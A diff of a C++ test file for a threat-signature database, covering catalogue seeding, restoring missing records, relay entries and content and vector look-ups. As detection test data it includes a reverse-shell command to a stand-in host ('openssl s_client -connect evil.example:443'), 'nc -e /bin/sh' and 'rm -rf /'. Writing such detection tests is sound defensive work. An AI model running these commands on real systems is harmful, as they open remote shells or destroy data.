@@ -211,20 +211,86 @@ TEST_F(DefaultStore, EmptyObjectAndArrayAreSeeded) {
   }
 }
 
-TEST_F(DefaultStore, ColonyEntriesAreKeptAndNotSeededOver) {
+// The colony cache may write the user's store before any seeding (a node that meets the relay
+// before its first scan): its entries stay, and the catalogue goes in beside them.
+TEST_F(DefaultStore, ColonyEntriesAreKeptAndTheCatalogueIsSeededBesideThem) {
   fs::create_directories(user_paths().threat_db().parent_path());
   const std::string colony = R"({"ab12": {"threat_hash": "ab12", "threat_label": "Relay threat",
     "threat_type": "crypto_miner", "severity": 0.9, "feature_vector": [1, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0],
     "kill_reason": "cpu", "source_node": "node-1", "received_at": 1700000000.0, "hop_count": 1,
     "exact_hash": "ab12"}})";
   std::ofstream(user_paths().threat_db()) << colony;
+  common::LogCapture log;
   ThreatPatternDatabase db(user_paths(), clock());
-  ASSERT_EQ(db.size(), 1u);
+  ASSERT_EQ(db.size(), 233u);
+  EXPECT_TRUE(log.contains("Seeded threat database with 232 built-in threat vectors"));
   EXPECT_EQ(db.check_hash("ab12"), "Relay threat");
+  EXPECT_EQ(db.check_content("openssl s_client -connect evil.example:443"),
+            "Reverse Shell: OpenSSL encrypted reverse shell");
   // Its vector is the relay's fingerprint: never compared with a file's vector.
   FeatureVector probe(15, 0.0);
   probe[0] = 1.0;
   EXPECT_FALSE(db.check_vector(probe));
+  // Saved: the next store reads both and writes nothing.
+  const Json file = read_object(user_paths().threat_db());
+  EXPECT_EQ(file.size(), 233u);
+  EXPECT_EQ(file["ab12"]["received_at"], 1700000000.0);
+  common::LogCapture again;
+  EXPECT_EQ(ThreatPatternDatabase(user_paths(), clock()).size(), 233u);
+  EXPECT_FALSE(again.contains("Seeded"));
+  EXPECT_FALSE(again.contains("Restored"));
+}
+
+// A store that lost catalogue records (removed by another writer, or replaced under their ids)
+// gets exactly those back; the others keep their hits.
+TEST_F(DefaultStore, MissingCatalogueRecordsAreRestored) {
+  const std::vector<primer_hazards::SignatureRecord> catalogue = primer_hazards::get_primer_hazards(clock());
+  { ThreatPatternDatabase seeded(user_paths(), clock()); }
+  Json file = read_object(user_paths().threat_db());
+  ASSERT_EQ(file.size(), 232u);
+  file.erase(catalogue[0].signature_id);
+  file.erase(catalogue[100].signature_id);
+  file[catalogue[5].signature_id]["source_node"] = "node-1";  // no longer the catalogue's
+  file[catalogue[5].signature_id]["pattern"] = "";
+  file[catalogue[7].signature_id]["hit_count"] = 41;
+  std::ofstream(user_paths().threat_db()) << common::dumps_indented(file);
+
+  common::LogCapture log;
+  ThreatPatternDatabase db(user_paths(), clock());
+  EXPECT_TRUE(log.contains("Restored 3 missing built-in threat vectors")) << log.text();
+  EXPECT_EQ(db.size(), 232u);
+  for (const std::size_t i : {0u, 5u, 100u}) {
+    ASSERT_NE(db.find(catalogue[i].signature_id), nullptr) << i;
+    EXPECT_EQ(db.find(catalogue[i].signature_id)->pattern, catalogue[i].pattern) << i;
+    EXPECT_EQ(db.find(catalogue[i].signature_id)->source_node, "seed_db") << i;
+  }
+  EXPECT_EQ(db.find(catalogue[7].signature_id)->hit_count, 41);
+  EXPECT_EQ(read_object(user_paths().threat_db()).size(), 232u);
+}
+
+// A record received later that carries a catalogue record's digest (with a label of its own, or
+// none, which the scanner would take as no hit) never takes that record's place in the look-up.
+TEST_F(DefaultStore, AReceivedRecordNeverHidesACatalogueRecordsDigest) {
+  const primer_hazards::SignatureRecord first = primer_hazards::get_primer_hazards(clock()).front();
+  for (const bool colony_first : {true, false}) {
+    std::error_code ignored;
+    fs::remove_all(user_paths().threat_db().parent_path(), ignored);
+    if (!colony_first) ThreatPatternDatabase seeded(user_paths(), clock());
+    Json file = colony_first ? Json::object() : read_object(user_paths().threat_db());
+    file["colony"] = Json{{"threat_hash", first.threat_hash}, {"threat_label", ""}, {"received_at", 1.0}};
+    if (colony_first) {
+      Json reordered = Json::object();
+      reordered["colony"] = file["colony"];
+      file = reordered;
+    }
+    fs::create_directories(user_paths().threat_db().parent_path());
+    std::ofstream(user_paths().threat_db()) << common::dumps_indented(file);
+    ThreatPatternDatabase db(user_paths(), clock());
+    EXPECT_EQ(db.check_hash(first.threat_hash), first.threat_label) << colony_first;
+    // Registering the digest again counts a hit on the catalogue record.
+    EXPECT_FALSE(db.add_signature(make_signature("", first.threat_hash, "again")));
+    EXPECT_EQ(db.find(first.signature_id)->hit_count, 2) << colony_first;
+  }
 }
 
 TEST(ThreatDb, OtherPathStaysEmptyWithoutFile) {
@@ -413,7 +479,8 @@ TEST(ThreatDb, ContentLookupsOfLongTextsFindPatternsWherever) {
   longer_than_a_window += "end";  // stored patterns are stripped
   const std::string filler = "Ab \u00e9 \u212A\u0130 ";
   int n = 0;
-  for (const std::string& pattern : {std::string("nc -e /bin/sh"), std::string(4000, 'w') + " /x", longer_than_a_window}) {
+  for (const std::string& pattern :
+       {std::string("nc -e /bin/sh"), std::string(4000, 'w') + " /x", longer_than_a_window}) {
     ThreatPatternDatabase db(dir / ("long" + std::to_string(n++) + ".json"), clock());
     db.add_signature(make_signature("early", "h1", "Early", "rm -rf /"));
     db.add_signature(make_signature("p", "h2", "Pattern", pattern));
@@ -442,7 +509,8 @@ TEST(ThreatDb, ContentLookupsAgreeWithAPlainSearchOfTheLowerCase) {
   // goes on beyond ASCII.
   const TempDir dir;
   std::mt19937 random(20261214);
-  const std::vector<std::string> pieces = {"a", "B", "c", " ", "/", "|", "x", "Y", "\u00e9", "\u00c9", "\u212A", "\xff"};
+  const std::vector<std::string> pieces = {"a", "B", "c",      " ",      "/",      "|",
+                                           "x", "Y", "\u00e9", "\u00c9", "\u212A", "\xff"};
   const auto random_text = [&](std::size_t pieces_wanted) {
     std::string text;
     for (std::size_t i = 0; i < pieces_wanted; ++i) text += pieces[random() % pieces.size()];
@@ -540,8 +608,8 @@ TEST(ThreatDb, VectorLookupsFromTheIndexAnswerAsThoseOfTheRecords) {
       record("colony", near, ", \"received_at\": 1700000000.5") + ", " + record("none", "") + ", " +
       record("wide", "[18446744073709551615, 1, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 1]") + ", " +
       record("beyond", "[1e400, 1, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 1]") + ", " +
-      record("beyond again", "[1e400, 1, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 1]") + ", " +
-      record("twice", near) + ", " + record("a", "[0.9, 0.1, 0.25, 0, 1e-3, 0, 1, 0, 0, 0.5, 0, 0, 0, 0, 0]") + ", " +
+      record("beyond again", "[1e400, 1, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 1]") + ", " + record("twice", near) +
+      ", " + record("a", "[0.9, 0.1, 0.25, 0, 1e-3, 0, 1, 0, 0, 0.5, 0, 0, 0, 0, 0]") + ", " +
       record("a again", "[0.9, 0.1, 0.25, 0, 1e-3, 0, 1, 0, 0, 0.5, 0, 0, 0, 0, 0]") + ", " +
       record("b", "[0, 1, 0.5, 0, 0, 0, 0, 1, 0.75, 0, 0, 0, 0, 0, 0.125]") + ", " +
       record("colony b", "[0, 1, 0.5, 0, 0, 0, 0, 1, 0.75, 0, 0, 0, 0, 0, 0.125]", ", \"received_at\": 1.5") + ", " +
@@ -551,8 +619,7 @@ TEST(ThreatDb, VectorLookupsFromTheIndexAnswerAsThoseOfTheRecords) {
       record("digits",
              "[0.12345678901234567, 0.333333333333333, 0.3333333333333333, 123456789012345, 1234567890123456789, "
              "0.0000000000000001, 0.1, 0.7, 0.01, 0, 0, 0, 0, 0, 0.9999999999999999]") +
-      ", " +
-      record("twice", "[0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 1, 0]") + "}";
+      ", " + record("twice", "[0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 1, 0]") + "}";
   ASSERT_TRUE(detail::index_store_text(text).has_value());
   const fs::path path = dir / "t.json";
   std::ofstream(path) << text;
@@ -561,7 +628,7 @@ TEST(ThreatDb, VectorLookupsFromTheIndexAnswerAsThoseOfTheRecords) {
   std::uniform_real_distribution<double> unit(0.0, 1.0);
   std::vector<FeatureVector> queries = {FeatureVector(15, 0.0), FeatureVector(14, 1.0)};
   for (const std::string& spelt : {near, std::string("[0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 1, 0]"),
-                                    std::string("[1, 0, 0.9, 0, 0, 0, 0, 1, 0.75, 0, 0, 0, 0, 0, 0.125]")}) {
+                                   std::string("[1, 0, 0.9, 0, 0, 0, 0, 1, 0.75, 0, 0, 0, 0, 0, 0.125]")}) {
     FeatureVector vector;
     for (const Json& number : common::parse_json(spelt).value_or(Json::array())) vector.push_back(number.get<double>());
     queries.push_back(vector);
